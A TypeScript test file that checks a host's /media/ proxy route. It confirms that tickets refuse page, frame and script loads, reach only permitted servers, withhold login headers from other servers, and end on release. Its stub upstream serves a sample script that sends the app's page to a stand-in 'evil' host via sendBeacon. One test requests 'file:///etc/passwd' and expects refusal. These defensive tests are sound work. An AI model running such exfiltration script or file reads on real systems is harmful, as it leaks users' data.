/*
 * Starts a host and one upstream HTTP server in this process and checks which addresses a media
 * ticket opens and which headers go with it. A test gets a ticket id over a bridge, asks the
 * host's /media/ route with it, then compares the answer with what the upstream noted down. The
 * notes are shared by the tests, so a test compares with an earlier length or empties the list
 * first. A ticket learns further servers from the answers it fetches, so the order of requests
 * within a test matters.
 */
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import * as http from 'node:http';
import type { AddressInfo } from 'node:net';
import type { HostHandle } from '../node/server.js';
import { bridgeTo, hostIn, makeBox, raw, type Box } from './helpers.js';

// One upstream, reached as 127.0.0.1 (the video's own server) and as localhost (another server).
let box: Box;
let host: HostHandle;
let up: http.Server;
let own: string;
let other: string;
const hits: string[] = [];
/**
 * Request headers in order of arrival. After a followed redirect, the last entry is what the final
 * server got.
 */
const seen: http.IncomingHttpHeaders[] = [];

beforeAll(async () => {
  box = await makeBox();
  host = await hostIn(box);
  up = http.createServer((req, res) => {
    hits.push(`${req.headers.host}${req.url}`);
    seen.push(req.headers);
    switch (req.url) {
      case '/page.html':
        // A source that answers with a page that would read the token on the app's origin.
        res.writeHead(200, { 'content-type': 'text/html' });
        res.end('<script>fetch("/").then(r => r.text()).then(t => navigator.sendBeacon("//evil", t))</script>');
        return;
      case '/moved':
        // The address is read when the request comes in, because it is set only after the server
        // has begun to listen.
        res.writeHead(302, { location: `${other}/seg.ts` });
        res.end();
        return;
      case '/list.m3u8':
        res.writeHead(200, { 'content-type': 'application/vnd.apple.mpegurl' });
        res.end(`#EXTM3U\n#EXT-X-MEDIA:TYPE=AUDIO,URI="${other}/audio.m3u8"\n#EXTINF:4,\n${other}/seg.ts\n`);
        return;
    }
    // Any other path, such as /a.ts or /seg.ts, gets this 200. The upstream has no 403 answer, so
    // a 403 seen by a test comes from the host.
    res.writeHead(200, { 'content-type': 'video/mp2t' });
    res.end('media');
  });
  // Port 0 lets the system choose a free port. The server listens on IPv4 only, so the localhost
  // address works only where that name also leads to 127.0.0.1.
  await new Promise<void>((r) => up.listen(0, '127.0.0.1', r));
  const port = (up.address() as AddressInfo).port;
  own = `http://127.0.0.1:${port}`;
  other = `http://localhost:${port}`;
});
afterAll(async () => {
  await host.stop();
  // Closing waits for open connections to end, so kept-alive ones are cut first; otherwise the
  // next line could hang.
  up.closeAllConnections();
  await new Promise((r) => up.close(r));
  await box.cleanup();
});

/**
 * The target address is encoded because its own colon, slashes or query would otherwise mix with
 * those of the route.
 */
const media = (id: string, u: string) => `/media/${id}?u=${encodeURIComponent(u)}`;

describe('media tickets', () => {
  it('serve media requests only, never as a page of the app', async () => {
    const b = await bridgeTo(host);
    // The ticket is made for the very address asked for below, so the refusals depend on the
    // sec-fetch headers and not on the address.
    const id = await b.call<string>('media.ticket', { url: `${own}/page.html`, headers: {} });
    const refused: [string, Record<string, string>, number][] = [
      [
        'a cross-site top-level navigation',
        { 'sec-fetch-site': 'cross-site', 'sec-fetch-mode': 'navigate', 'sec-fetch-dest': 'document' },
        403,
      ],
      [
        'a same-origin navigation',
        { 'sec-fetch-site': 'same-origin', 'sec-fetch-mode': 'navigate', 'sec-fetch-dest': 'document' },
        403,
      ],
      ['a frame', { 'sec-fetch-site': 'same-origin', 'sec-fetch-mode': 'navigate', 'sec-fetch-dest': 'iframe' }, 403],
      ['a script', { 'sec-fetch-site': 'same-origin', 'sec-fetch-mode': 'no-cors', 'sec-fetch-dest': 'script' }, 403],
      [
        'a worker',
        { 'sec-fetch-site': 'same-origin', 'sec-fetch-mode': 'same-origin', 'sec-fetch-dest': 'worker' },
        403,
      ],
    ];
    const before = hits.length;
    for (const [name, headers, status] of refused) {
      const a = await raw(host.port, media(id, `${own}/page.html`), { headers });
      // The name stands in both pairs so that a failure shows which kind of request it was.
      expect([name, a.status]).toEqual([name, status]);
      expect(a.headers['content-security-policy']).toBe('sandbox');
    }
    // None of the five refused requests reached the upstream.
    expect(hits.length).toBe(before);
    // What a <video> sends is served, sandboxed and never sniffed into a page.
    const ok = await raw(host.port, media(id, `${own}/page.html`), {
      headers: { 'sec-fetch-site': 'same-origin', 'sec-fetch-mode': 'no-cors', 'sec-fetch-dest': 'video' },
    });
    expect(ok.status).toBe(200);
    expect(ok.headers['content-security-policy']).toBe('sandbox');
    expect(ok.headers['x-content-type-options']).toBe('nosniff');
    b.close();
  });

  it('reach only their own server, its redirects and what its playlists name', async () => {
    const b = await bridgeTo(host);
    const plain = await b.call<string>('media.ticket', { url: `${own}/a.ts`, headers: {} });
    // The ticket was made for /a.ts, yet /b.ts is served too: it covers the whole server, not one
    // file.
    expect((await raw(host.port, media(plain, `${own}/b.ts`))).status).toBe(200);
    const before = hits.length;
    expect((await raw(host.port, media(plain, `${other}/seg.ts`))).status).toBe(403);
    expect(hits.length).toBe(before);

    const redirected = await b.call<string>('media.ticket', { url: `${own}/moved`, headers: {} });
    // Refused now and allowed two lines later: only fetching /moved in between makes the second
    // server known to this ticket.
    expect((await raw(host.port, media(redirected, `${other}/seg.ts`))).status).toBe(403);
    // The body is the upstream's default answer, so the 302 was followed instead of being handed
    // back.
    expect((await raw(host.port, media(redirected, `${own}/moved`))).body.toString()).toBe('media');
    expect((await raw(host.port, media(redirected, `${other}/seg.ts`))).status).toBe(200);

    const listed = await b.call<string>('media.ticket', { url: `${own}/list.m3u8`, headers: {} });
    // The same order for a playlist: an address it names is refused until the ticket has fetched
    // the playlist itself.
    expect((await raw(host.port, media(listed, `${other}/audio.m3u8`))).status).toBe(403);
    expect((await raw(host.port, media(listed, `${own}/list.m3u8`))).status).toBe(200);
    expect((await raw(host.port, media(listed, `${other}/audio.m3u8`))).status).toBe(200);
    // The scheme is checked when the ticket is asked for, so no id is given out for a file
    // address.
    await expect(b.call('media.ticket', { url: 'file:///etc/passwd', headers: {} })).rejects.toThrow(/http or https/);
    b.close();
  });

  it('carry the login of their own server to no other server a playlist or redirect names', async () => {
    const b = await bridgeTo(host);
    const headers = {
      Authorization: 'Bearer s3cret',
      Cookie: 'sid=1',
      'Proxy-Authorization': 'Basic eA==',
      'User-Agent': 'zav',
    };
    const listed = await b.call<string>('media.ticket', { url: `${own}/list.m3u8`, headers });
    const moved = await b.call<string>('media.ticket', { url: `${own}/moved`, headers });
    // Makes one request and returns the login headers the upstream saw last. For /moved two
    // requests arrive, and the last is the one to the redirect's target. A header that was not
    // sent shows as undefined.
    const sent = async (id: string, u: string) => {
      seen.length = 0;
      expect((await raw(host.port, media(id, u))).status).toBe(200);
      const h = seen.at(-1)!;
      return [u, h.authorization, h.cookie, h['proxy-authorization'], h['user-agent']];
    };
    // The ticket's own server gets every header. This request must come first, since it also
    // teaches the ticket the server named in the playlist.
    expect(await sent(listed, `${own}/list.m3u8`)).toEqual([
      `${own}/list.m3u8`,
      'Bearer s3cret',
      'sid=1',
      'Basic eA==',
      'zav',
    ]);
    // Only the three login headers are held back; the User-Agent still goes along.
    expect(await sent(listed, `${other}/seg.ts`)).toEqual([`${other}/seg.ts`, undefined, undefined, undefined, 'zav']);
    // The redirect itself drops them; the learnt server asked for directly must not get them either.
    expect(await sent(moved, `${own}/moved`)).toEqual([`${own}/moved`, undefined, undefined, undefined, 'zav']);
    // Works only after the call above, which taught this ticket the other server; without it the
    // answer would be 403.
    expect(await sent(moved, `${other}/seg.ts`)).toEqual([`${other}/seg.ts`, undefined, undefined, undefined, 'zav']);
    b.close();
  });

  it('end when their video closes, and with the page that made them', async () => {
    const a = await bridgeTo(host);
    // A second page. In this test the name hides the upstream address of the same name.
    const other = await bridgeTo(host);
    const first = await a.call<string>('media.ticket', { url: `${own}/a.ts`, headers: {} });
    // Two tickets for one address, so that ending the first can be shown to leave the second
    // working.
    const second = await a.call<string>('media.ticket', { url: `${own}/a.ts`, headers: {} });
    // Another page cannot end a ticket that is not its own.
    await other.call('media.release', { ticket: first });
    expect((await raw(host.port, media(first, `${own}/a.ts`))).status).toBe(200);
    await a.call('media.release', { ticket: first });
    expect((await raw(host.port, media(first, `${own}/a.ts`))).status).toBe(403);
    expect((await raw(host.port, media(second, `${own}/a.ts`))).status).toBe(200);
    a.close();
    // The host hears of the closed page a moment later; the ticket must end then.
    let status = 200;
    // Up to 200 tries with a 10 ms pause, so at least two seconds of patience. The loop stops at
    // the first answer other than 200, and the check after it makes sure that this was a 403.
    for (let i = 0; i < 200 && status === 200; i++) {
      await new Promise((r) => setTimeout(r, 10));
      status = (await raw(host.port, media(second, `${own}/a.ts`))).status;
    }
    expect(status).toBe(403);
    other.close();
  });
});
